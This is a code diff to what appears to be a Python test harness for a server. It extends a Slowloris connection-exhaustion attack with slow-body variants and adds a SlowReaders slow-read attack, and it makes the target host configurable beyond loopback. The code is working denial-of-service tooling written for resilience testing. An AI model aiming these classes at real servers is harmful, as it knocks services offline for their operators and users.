@@ -9,6 +9,7 @@ import errno
 import fcntl
 import os
 import random
+import select
 import signal
 import socket
 import struct
@@ -281,14 +282,17 @@ class ServingEngine:
         return code
 
 
-def open_sending(port, source, data, timeout):
-    """A non-blocking connection from source to the server on port that has
-    sent data, or None when it could not be made."""
+def open_sending(port, source, data, timeout, host="127.0.0.1", receive_buffer=None):
+    """A non-blocking connection from source to the server on host and port
+    that has sent data, or None when it could not be made. A small
+    receive_buffer keeps most of a large answer on the server's side."""
     s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
     try:
+        if receive_buffer:
+            s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, receive_buffer)
         bind_source(s, source)
         s.settimeout(timeout)
-        s.connect(("127.0.0.1", port))
+        s.connect((host, port))
         s.sendall(data)
         s.setblocking(False)
     except OSError:
@@ -339,18 +343,22 @@ def server_closed(s):
 
 class Slowloris(_Attack):
     """The attack that keeps a naive server's connections busy: connections
-    from source (a loopback address of its own) that each send the first
-    line of a request head and then one more byte every interval seconds,
-    never ending the head; each one the server drops is opened again."""
+    from source (a loopback address of its own) that each send first (by
+    default the first line of a request head) and then one more byte every
+    interval seconds, never ending the request; each one the server drops
+    is opened again. With a POST head declaring a body as first, a slow
+    body."""
 
-    def __init__(self, port, source, connections=200, interval=2.0):
+    def __init__(self, port, source, connections=200, interval=2.0, first=b"GET /slow HTTP/1.1\r\n",
+                 host="127.0.0.1"):
         self.port, self.source, self.connections, self.interval = port, source, connections, interval
+        self.first, self.host = first, host
         self.opened = 0
         self.dropped = 0
         super().__init__()
 
     def _open(self):
-        s = open_sending(self.port, self.source, b"GET /slow HTTP/1.1\r\n", timeout=2)
+        s = open_sending(self.port, self.source, self.first, timeout=2, host=self.host)
         self.opened += s is not None
         return s
 
@@ -380,6 +388,90 @@ class Slowloris(_Attack):
                     kept.append(s)
                 held = kept
                 self._stop.wait(0.05)
+        finally:
+            for s in held:
+                s.close()
+
+
+class SlowReaders(_Attack):
+    """connections from source that each send request and then read chunk
+    bytes of the answer every interval seconds (interval None: never read
+    at all). Each one the server closes (or resets) is counted in
+    closed_by_server, each one that got its whole answer in answered; with
+    reopen, either is opened again, else the attack opens its connections
+    once."""
+
+    def __init__(self, port, source, connections=80, request=b"GET /big HTTP/1.0\r\n\r\n", chunk=16384,
+                 interval=0.5, reopen=True, host="127.0.0.1", receive_buffer=None):
+        self.port, self.source, self.connections, self.request = port, source, connections, request
+        self.chunk, self.interval, self.reopen, self.host = chunk, interval, reopen, host
+        self.receive_buffer = receive_buffer
+        self.opened = 0
+        self.closed_by_server = 0
+        self.answered = 0
+        super().__init__()
+
+    def _open(self):
+        s = open_sending(self.port, self.source, self.request, timeout=DEADLINE, host=self.host,
+                         receive_buffer=self.receive_buffer)
+        self.opened += s is not None
+        return s
+
+    def _ended(self, s, received):
+        """Whether the server is done with s: its answer is all read, or it
+        closed or reset s before. received maps a connection to [bytes read,
+        the head's first bytes, the answer's whole length once its head is
+        in]. A reader that never reads sees only a reset (its buffer full,
+        the rest of the answer and any close wait behind it)."""
+        if self.interval is None:
+            watch = select.poll()
+            watch.register(s, select.POLLERR | select.POLLHUP | select.POLLRDHUP)
+            if not watch.poll(0):
+                return False
+            self.closed_by_server += 1
+            return True
+        entry = received.setdefault(s, [0, b"", None])
+        try:
+            chunk = s.recv(self.chunk)
+        except BlockingIOError:
+            return False
+        except OSError:
+            chunk = None
+        if chunk:
+            entry[0] += len(chunk)
+            if entry[2] is None:
+                entry[1] += chunk
+                head, found, _ = entry[1].partition(b"\r\n\r\n")
+                if found:
+                    length = split_response(entry[1])[1].get("content-length", ["0"])[0]
+                    entry[2] = len(head) + 4 + int(length)
+            return False
+        if chunk is not None and entry[2] is not None and entry[0] == entry[2]:
+            self.answered += 1
+        else:
+            self.closed_by_server += 1
+        return True
+
+    def _run(self):
+        held = []
+        received = {}
+        next_read = 0
+        try:
+            while not self._stop.is_set():
+                self._top_up(held, lambda: len(held) < self.connections
+                             and (self.reopen or self.opened < self.connections), self._open)
+                due = self.interval is None or time.monotonic() >= next_read
+                if due and self.interval is not None:
+                    next_read = time.monotonic() + self.interval
+                kept = []
+                for s in held:
+                    if due and self._ended(s, received):
+                        received.pop(s, None)
+                        s.close()
+                    else:
+                        kept.append(s)
+                held = kept
+                self._stop.wait(0.02)
         finally:
             for s in held:
                 s.close()
